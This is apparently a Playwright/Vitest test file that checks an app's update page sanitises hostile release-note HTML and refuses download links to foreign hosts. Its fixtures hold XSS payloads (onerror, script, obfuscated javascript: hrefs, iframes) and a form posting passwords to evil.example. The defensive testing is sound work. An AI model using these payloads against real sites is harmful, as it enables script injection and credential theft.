import type { Browser, Page } from 'playwright-core'
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, inject, it } from 'vitest'
import { assertNoExternalRequests, launchBrowser, newPhonePage, type PhonePage } from './support'

const RELEASE_NOTES = '<p>1. 优化配送确认</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script>'

/** Each piece of a hostile release note, and what is left of it once cleaned. */
const HOSTILE_NOTES: [given: string, shown: string][] = [
  ['<style>.update__card button{display:none}</style>', ''],
  [
    '<p onclick="window.__pwned=3" style="color:red" class="x" id="y" data-x="1">1. <b>配送</b><strong>确认</strong></p>',
    '<p>1. <b>配送</b><strong>确认</strong></p>',
  ],
  ['<p><i>斜</i><em>体</em><br>下一行</p>', '<p><i>斜</i><em>体</em><br>下一行</p>'],
  ['<ul><li>甲</li></ul><ol><li>乙</li></ol>', '<ul><li>甲</li></ul><ol><li>乙</li></ol>'],
  [
    '<form action="https://evil.example/steal" method="post">密码<input name="pw" type="password"><button>提交</button></form>',
    '密码提交',
  ],
  ['<img src="https://evil.example/t.png">', ''],
  ['<iframe src="https://evil.example/"></iframe><object data="x"></object>', ''],
  [
    '<a href="https://example.com/notes" onmouseover="window.__pwned=5">说明</a>',
    '<a href="https://example.com/notes" target="_blank" rel="noopener noreferrer">说明</a>',
  ],
  ['<a href="java\tscript:window.__pwned=4">坏</a>', '<a>坏</a>'],
  ['<a href=" javascript:window.__pwned=6">坏</a>', '<a>坏</a>'],
  ['<a href="http://example.com/">明文</a>', '<a>明文</a>'],
  ['<a href="/static/x.html" target="_self">相对</a>', '<a>相对</a>'],
]

// The update check at start-up, against a release that the test serves in place of the demo's.
describe('update offer', () => {
  let browser: Browser
  let phone: PhonePage
  let page: Page
  const baseUrl = inject('baseUrl')

  beforeAll(async () => {
    browser = await launchBrowser()
  })
  afterAll(async () => {
    await browser?.close()
  })
  beforeEach(async () => {
    phone = await newPhonePage(browser, baseUrl)
    page = phone.page
  })
  afterEach(async () => {
    await phone.context.close()
    assertNoExternalRequests(phone.guard)
  })

  function serveRelease(updateLink: string, content = RELEASE_NOTES) {
    return page.route('**/zamuApi/app/noAuth/appUpdate/enable', (route) =>
      route.fulfill({
        status: 200,
        contentType: 'application/json',
        body: JSON.stringify({
          code: 200,
          msg: 'ok',
          data: {
            version: '9.9.9',
            updateLink,
            content,
          },
        }),
      }),
    )
  }
  const updatePage = () => page.locator('section[data-route="pages/update/update"]')
  /**
   * The notes' event attributes already meet the served policy while they are being cleaned, and are
   * refused there; the guard is left to catch any other refusal.
   */
  function takeHandlerRefusals(): string[] {
    const refused = phone.guard.policyViolations.splice(0)
    for (const text of refused) expect(text).toMatch(/^Executing inline event handler/)
    return refused
  }

  it('opens the forced update page with cleaned notes, which the back button does not close', async () => {
    // An https address on the API's own host counts as ours.
    const host = new URL(baseUrl).host
    await serveRelease(`https://${host}/pkg/vantiro-9.9.9.apk`)
    await page.goto('/')
    await updatePage().waitFor({ state: 'visible' })
    const notes = page.locator('[data-test="update-notes"]')
    expect(await notes.innerHTML()).toContain('<p>1. 优化配送确认</p>')
    expect(await notes.locator('img[onerror], script').count()).toBe(0)
    expect(await page.evaluate(() => (window as Window & { __pwned?: number }).__pwned)).toBeUndefined()
    takeHandlerRefusals()
    expect(await page.locator('[data-test="update-version"]').textContent()).toBe('9.9.9')
    expect(await page.locator('[data-test="update-close"]').count()).toBe(0)

    await page.goBack()
    await page.waitForTimeout(300)
    expect(await updatePage().isVisible()).toBe(true)
  })

  it('offers nothing for a release on another host', async () => {
    await serveRelease('https://downloads.example.net/vantiro-9.9.9.apk')
    const checked = page.waitForResponse('**/zamuApi/app/noAuth/appUpdate/enable')
    await page.goto('/')
    await checked
    await page.waitForTimeout(800)
    expect(await updatePage().count()).toBe(0)
    expect(await page.evaluate(() => localStorage.getItem('updateConfig'))).toBeNull()
  })

  it('shows of a hostile release note only the allowed text, and keeps its own buttons', async () => {
    const host = new URL(baseUrl).host
    await serveRelease(`https://${host}/pkg/vantiro-9.9.9.apk`, HOSTILE_NOTES.map(([given]) => given).join(''))
    await page.goto('/')
    await updatePage().waitFor({ state: 'visible' })
    const notes = page.locator('[data-test="update-notes"]')
    expect(await notes.innerHTML()).toBe(HOSTILE_NOTES.map(([, shown]) => shown).join(''))
    expect(await page.locator('[data-test="update-button"]').isVisible()).toBe(true)
    await page.locator('[data-test="update-notes"] a').first().hover()
    expect(await page.evaluate(() => (window as Window & { __pwned?: number }).__pwned)).toBeUndefined()
    takeHandlerRefusals()
  })
})
